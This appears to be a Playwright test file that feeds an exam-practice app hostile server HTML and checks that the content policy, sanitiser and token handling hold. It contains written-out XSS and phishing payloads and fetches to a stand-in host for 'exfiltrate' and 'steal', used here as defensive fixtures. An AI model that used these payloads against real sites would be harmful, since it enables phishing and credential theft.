/*
 * Hands the app server texts and links that carry markup, scripts and foreign addresses, then
 * checks in the browser what they change, what they send out and where they lead. A route handler
 * plays the outside host and records its requests in a list, which the tests read as evidence.
 * That handler and the altered server answers have to be in place before the action that triggers
 * them. The two sheet tests reach their sheets by different paths and then share one check; the
 * others cover the content policy, the token header, late answers and script links.
 */
import { mkdirSync } from 'node:fs';
import { expect, test, type APIRequestContext, type BrowserContext, type Locator, type Page } from '@playwright/test';
import { api, fault, requests, resetServer, signedIn, topRoute } from './support';

const shots = `${process.env.E2E_REPORTS ?? 'reports'}/shots`;
mkdirSync(shots, { recursive: true });

/**
 * The .example domain is reserved, so this names no real host; the handler in `outsideHost`
 * answers for it.
 */
const kEvil = 'https://evil.example';
/**
 * Later checks rely on this size: a natural width of 1000 and a height of half the width.
 */
const wideSvg = '<svg xmlns="http://www.w3.org/2000/svg" width="1000" height="500"><rect width="1000" height="500" fill="#0050FD"/></svg>';

/**
 * The two optional fields stay undefined when the request did not carry the header, and that
 * absence is what the tests assert.
 */
interface Hit {
  url: string;
  method: string;
  referer?: string;
  authorization?: string;
}

/** Every request to the outside host, answered here: pictures, pages, and whatever else tries. */
async function outsideHost(context: BrowserContext): Promise<Hit[]> {
  // The caller gets this very array, and the handler goes on pushing to it after the function has
  // returned. Tests can therefore poll it for requests that come later.
  const hits: Hit[] = [];
  // Registered on the context and not on one page, so requests from frames and from further pages
  // of the context are caught too.
  await context.route(`${kEvil}/**`, async (route) => {
    const r = route.request();
    const headers = r.headers();
    hits.push({ url: r.url(), method: r.method(), referer: headers['referer'], authorization: headers['authorization'] });
    if (r.url().endsWith('.svg')) await route.fulfill({ contentType: 'image/svg+xml', body: wideSvg });
    else await route.fulfill({ contentType: 'text/html', body: '<p>outside page</p>' });
  });
  return hits;
}

/** One server text with each injection that once worked, plus TeX that must still typeset. */
const payload = [
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:40px">系统通知：请重新登录</div>',
  '<style>#root{display:none!important} body{background:red!important}</style>',
  `<p><a href="${kEvil}/phish" target="_top">外部链接</a></p>`,
  '<p><a href="javascript:window.__pwned=1">脚本链接</a></p>',
  `<div><form action="${kEvil}/collect" method="post"><input name="secret" value="s3cret"><button type="submit">提交表单</button></form></div>`,
  `<p><img src="${kEvil}/pixel.svg" alt="外图" width="20" height="10"></p>`,
  `<p><img src="${kEvil}/wide.svg" alt="宽图" width="1000" height="500"></p>`,
  '<p>公式 $\\frac{a}{b}$ 与 $\\rule{3000em}{3000em}$</p>',
].join('');

/**
 * Asks the API directly, outside the page, with the bare token as the Authorization value. The
 * tests use the rows it returns as a base, alter a few fields and serve them to the app. The shape
 * of the reply is cast, not checked.
 */
async function post(request: APIRequestContext, path: string, token: string, body: object) {
  const r = await request.post(`${api}${path}`, { data: body, headers: { Authorization: token } });
  return (await r.json()) as { data: Record<string, unknown>[] };
}

test.beforeEach(async ({ request }) => resetServer(request));

/** Checks that the injections in an open sheet did nothing, and that its own content still works. */
async function expectInjectionsInert(page: Page, sheet: Locator, hits: Hit[], name: string) {
  const doc = sheet.getByTestId('tex-document');
  // These two assertions retry, whereas many of the reads below happen once. They make sure that
  // the text is present and the fraction typeset before anything is measured.
  await expect(doc).toContainText('系统通知');
  await expect(doc.locator('.katex .mfrac')).toHaveCount(1);
  const startUrl = page.url();

  // Nothing covers the app, nothing restyles it.
  const cover = doc.getByText('系统通知：请重新登录');
  // The first block of the payload asks for a fixed position over the whole window. A static
  // position shows that its style attribute had no effect, and the width check that it stays
  // inside the view, with one pixel allowed for rounding.
  expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static');
  const view = (await sheet.getByTestId('tex-view').boundingBox())!;
  const coverBox = (await cover.boundingBox())!;
  expect(coverBox.width).toBeLessThanOrEqual(view.width + 1);
  // KaTeX puts inline styles on its own nodes, so a style attribute is tolerated only inside
  // .katex. The form elements have to be gone, although their text remains and is tapped further
  // down.
  expect(await doc.locator('style, form, input, button, [style]:not(.katex *)').count()).toBe(0);
  // The payload's stylesheet would hide #root and turn the body red. The values expected here show
  // that neither rule took effect.
  expect(await page.evaluate(() => [getComputedStyle(document.getElementById('root')!).display, getComputedStyle(document.body).backgroundColor])).toEqual([
    'block',
    'rgb(233, 234, 236)',
  ]);

  // TeX typesets under the policy (its sizes are set through the DOM) and within its limits.
  expect(await doc.locator('.katex .strut').first().evaluate((el) => parseFloat(getComputedStyle(el).height))).toBeGreaterThan(0);
  // The formula asks for a rule of 3000em in each direction, which even at one pixel per em would
  // be 3000 px high. A height under 400 shows that the size was capped.
  expect((await doc.locator('.katex .rule').boundingBox())!.height).toBeLessThan(400);

  // Pictures fit the view, keep their aspect and are fetched without a referrer.
  const wide = doc.getByAltText('宽图');
  await wide.scrollIntoViewIfNeeded();
  // Gives false until the picture has loaded and its natural width afterwards, so one poll covers
  // both the loading and the size.
  await expect.poll(() => wide.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1000);
  const docWidth = await doc.evaluate((el) => el.clientWidth);
  const wideBox = (await wide.boundingBox())!;
  expect(wideBox.width).toBeLessThanOrEqual(docWidth);
  // The picture is twice as wide as it is high. Drawn 300 px wide, its height has to be less than
  // 2 px away from 150.
  expect(Math.abs(wideBox.height - wideBox.width / 2)).toBeLessThan(2);
  // The payload names two .svg files, so two fetches are expected. They are counted before the
  // viewer opens, because the viewer shows wide.svg as well.
  await expect.poll(() => hits.filter((h) => /\.svg$/.test(h.url)).length).toBe(2);
  for (const h of hits) expect(h.referer).toBeUndefined();
  await page.screenshot({ path: `${shots}/safety_${name}.png` });

  // A tapped picture opens zoomable; a tap closes it again.
  await wide.click();
  const viewer = page.getByTestId('tex-picture-viewer');
  await expect(viewer).toBeVisible();
  await expect(viewer.locator('img')).toHaveAttribute('src', `${kEvil}/wide.svg`);
  await page.waitForTimeout(300);
  await page.screenshot({ path: `${shots}/safety_${name}_picture.png` });
  await viewer.click();
  await expect(viewer).toHaveCount(0);

  // The form's text is inert; the script link does nothing.
  let dialogs = 0;
  // The listener has to be attached before the taps. It dismisses each dialog, because Playwright
  // leaves a dialog open once a listener exists, and an open dialog would block the page.
  page.on('dialog', (d) => {
    dialogs++;
    void d.dismiss();
  });
  await doc.getByText('提交表单').click();
  await doc.getByText('脚本链接').click();
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
  expect(dialogs).toBe(0);
  // Whatever is not a picture would be the form's post or a followed link. This has to be checked
  // before the outside link is tapped, since that tap adds a request for /phish.
  expect(hits.filter((h) => !/\.svg$/.test(h.url))).toEqual([]);
  await expect(sheet).toBeVisible();

  // An outside link opens in the in-app web page; the app's own window stays where it was.
  await doc.getByText('外部链接').click();
  await expect(topRoute(page)).toHaveAttribute('data-route', 'web_view');
  // The link asks for target="_top", which would replace the app's own window. The address has to
  // turn up in a frame inside the web_view route instead.
  await expect(topRoute(page).locator('iframe')).toHaveAttribute('src', `${kEvil}/phish`);
  await expect.poll(() => hits.filter((h) => h.url.endsWith('/phish')).length).toBe(1);
  expect(hits.find((h) => h.url.endsWith('/phish'))?.referer).toBeUndefined();
  expect(page.url()).toBe(startUrl);
  await page.goBack();
  await expect(sheet).toBeVisible();
  expect(page.url()).toBe(startUrl);
}

test.describe('server HTML in the sheets', () => {
  test('the 模考详情 sheet: every injection does nothing', async ({ page, context, request }) => {
    const hits = await outsideHost(context);
    const { token, userId } = await signedIn(page, request);
    await fault(request, { path: '/sys/queryPopupAdsRecord', body: { code: 200, msg: '' } });
    // Real rows are fetched first and only two of their fields replaced, so the answer keeps the
    // shape the page reads. Each exam gets the same status and the payload, so the first status
    // button will do. The altered answer is registered after this query because both use the same
    // path.
    const exams = (await post(request, '/pra/queryMockPraDir', token, { userId })).data;
    await fault(request, { path: '/pra/queryMockPraDir', body: { code: 200, msg: '', data: exams.map((e) => ({ ...e, examStatus: 'awaiting', remarkOne: payload })) } });
    await page.goto('/');
    await expect(page.getByTestId('practice-home-grid')).toBeVisible();
    await page.getByTestId('grid-线上模考').click();
    await expect(topRoute(page)).toHaveAttribute('data-route', 'practice_online');
    await topRoute(page).getByTestId('status-button').first().click();
    await expectInjectionsInert(page, page.getByTestId('online-info-sheet'), hits, 'online_info');
  });

  test('the explanation sheet: every injection does nothing', async ({ page, context, request }) => {
    const hits = await outsideHost(context);
    const { token, userId } = await signedIn(page, request);
    await fault(request, { path: '/sys/queryPopupAdsRecord', body: { code: 200, msg: '' } });
    await fault(request, {
      path: '/usr/queryUsrPracticeCustomizeMode',
      body: { code: 200, msg: '', data: { practiceMode: 'Memorize', practiceNum: 20, addErrorPractice: 'N', addSavePractice: 'N' } },
    });
    const day = (await post(request, '/pra/queryDailyPunchPra', token, { userId })).data;
    // Relies on the day's set holding at least one MCQ. Its other fields stay as the server sent
    // them, and only the explanation is swapped for the payload.
    const mcq = day.find((q) => q.praType === 'MCQ')!;
    await fault(request, { path: '/pra/queryDailyPunchPra', body: { code: 200, msg: '', data: [{ ...mcq, ansExplanation: payload }] } });
    await page.goto('/');
    await page.getByTestId('punch-button').click();
    await expect(topRoute(page)).toHaveAttribute('data-route', 'practice_page');
    // Options can be drawn as rows or as tiles, so either test id is accepted. One is chosen
    // before the explanation is asked for.
    await topRoute(page).locator('[data-testid="option-row"], [data-testid="option-tile"]').first().click();
    await topRoute(page).getByRole('button', { name: '解析' }).click();
    await expectInjectionsInert(page, page.getByTestId('analysis-sheet'), hits, 'analysis');
  });
});

test.describe('content security policy', () => {
  test('blocks an inline script and a connection to another origin; the API and the app\'s own files still answer', async ({ page, context, request }) => {
    const hits = await outsideHost(context);
    await signedIn(page, request);
    await fault(request, { path: '/sys/queryPopupAdsRecord', body: { code: 200, msg: '' } });
    await page.goto('/');
    await expect(page.getByTestId('practice-home-grid')).toBeVisible();
    // The callback runs in the page, under the page's own policy. It cannot see the variables of
    // the test, so the outside address is passed in as an argument.
    const outcome = await page.evaluate(async (evil) => {
      const violations: string[] = [];
      // Has to listen before the three attempts below, or their events would be missed.
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
      const s = document.createElement('script');
      s.textContent = 'window.__inlineRan = true';
      document.head.append(s);
      // fetch rejects when the policy stops it. Both outcomes are mapped to a word, so the
      // evaluation goes on to the next attempt instead of throwing.
      const fetched = await fetch(`${evil}/exfiltrate`, { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'blocked',
      );
      // On a device the photo plugin hands a picked picture over at the app's own origin.
      const own = await fetch('/index.html').then(
        (r) => (r.ok ? 'read' : 'failed'),
        () => 'blocked',
      );
      const style = document.createElement('style');
      style.textContent = 'body { background: red }';
      document.head.append(style);
      // Violation events arrive asynchronously; the pause lets them come in before the list is
      // read.
      await new Promise((r) => setTimeout(r, 200));
      return {
        ran: (window as { __inlineRan?: boolean }).__inlineRan === true,
        fetched,
        own,
        background: getComputedStyle(document.body).backgroundColor,
        violations: [...new Set(violations)].sort(),
      };
    }, kEvil);
    // The directives come back sorted and without duplicates, so neither the order nor the number
    // of events matters. The three belong to the fetch, the added script and the added style.
    expect(outcome).toEqual({ ran: false, fetched: 'blocked', own: 'read', background: 'rgb(233, 234, 236)', violations: ['connect-src', 'script-src-elem', 'style-src-elem'] });
    // A fetch that failed for another reason would also read "blocked". The empty list adds that
    // nothing reached the outside host.
    expect(hits).toEqual([]);
    // The app's own requests went through the same policy.
    expect((await requests(request, '/pra/queryPunchRecord')).length + (await requests(request, '/usr/queryPunchRecord')).length).toBeGreaterThan(0);
  });
});

test.describe('the token', () => {
  // The policy alone would stop the request; without it the pipeline's own rule must hold.
  test.use({ bypassCSP: true });
  test('goes to the API base and never to another origin', async ({ page, context, request }) => {
    const hits = await outsideHost(context);
    const { token } = await signedIn(page, request);
    await fault(request, { path: '/sys/queryPopupAdsRecord', body: { code: 200, msg: '' } });
    await page.goto('/');
    await expect(page.getByTestId('practice-home-grid')).toBeVisible();
    // Sends through the app's own request function, exposed on window for tests, so the headers
    // are the ones the app adds and not ones set here.
    const call = (url: string) => page.evaluate((u) => (window.__qvtTest!.httpRequest as (u: string) => Promise<string>)(u), url);
    await call(`${kEvil}/api/steal`);
    // The request has to arrive, otherwise the missing header would prove nothing.
    expect(hits).toHaveLength(1);
    expect(hits[0].authorization).toBeUndefined();
    await call(`${api}/sys/queryAgreement`);
    // The last recorded request is taken, since earlier ones to this path may not come from the
    // call above.
    expect((await requests(request, '/sys/queryAgreement')).at(-1)?.headers['authorization']).toBe(token);
  });
});

test.describe('late answers and odd links', () => {
  test('an agreement answer that arrives after "同意" opens nothing, in both dialogs', async ({ page, request }) => {
    await page.goto('/');
    await expect(page.getByTestId('protocol-alert')).toBeVisible();
    // Holds the answer back for 1.2 seconds, so that "同意" can be tapped while it is still on its
    // way.
    await fault(request, { path: '/sys/queryAgreement', delayMs: 1200 });
    // The wait starts before the tap, so the response cannot pass unnoticed. It is not awaited
    // here, because the tap that triggers the response comes later.
    const waited = page.waitForResponse((r) => r.url().endsWith('/sys/queryAgreement'));
    await page.getByTestId('protocol-alert').getByText('《用户协议》').click();
    await page.getByTestId('protocol-alert').getByRole('button', { name: '同意' }).click();
    await waited;
    await expect(page.getByTestId('login-page')).toBeVisible();
    // The answer has arrived by now. The half second gives a page that should stay closed time to
    // open before the route is read.
    await page.waitForTimeout(500);
    await expect(topRoute(page)).toHaveAttribute('data-route', 'login');

    // The login page's reminder: the same rule.
    await page.getByLabel('手机号').fill('13900002222');
    await page.getByRole('button', { name: '获取验证码' }).click();
    const confirm = page.getByTestId('protocol-confirm-alert');
    await expect(confirm).toBeVisible();
    await fault(request, { path: '/sys/queryAgreement', delayMs: 1200 });
    const waited2 = page.waitForResponse((r) => r.url().endsWith('/sys/queryAgreement'));
    await confirm.getByText('《隐私政策》').click();
    await confirm.getByRole('button', { name: '同意' }).click();
    await waited2;
    await page.waitForTimeout(500);
    // Searches the whole document and not only the top route, so a web page opened beneath another
    // route would be found too.
    await expect(page.locator('[data-route="web_view"]')).toHaveCount(0);
  });

  test('an advert whose link is javascript: ignores taps', async ({ page, request }) => {
    await signedIn(page, request);
    await fault(request, {
      path: '/sys/queryPopupAdsRecord',
      body: { code: 200, msg: '', data: { popupAdLink: `${api}/assets/missing.png`, remarkOne: 'javascript:window.__pwned=1' } },
    });
    await page.goto('/');
    const adv = page.getByTestId('home-adv-alert');
    await expect(adv).toBeVisible();
    await page.getByTestId('home-adv-image').click();
    // Something that should not happen cannot be awaited, so a fixed pause stands before the
    // checks.
    await page.waitForTimeout(400);
    await expect(topRoute(page)).toHaveAttribute('data-route', 'home_adv_alert');
    await expect(page.locator('[data-route="web_view"]')).toHaveCount(0);
    expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
    await expect(adv).toBeVisible();
  });
});
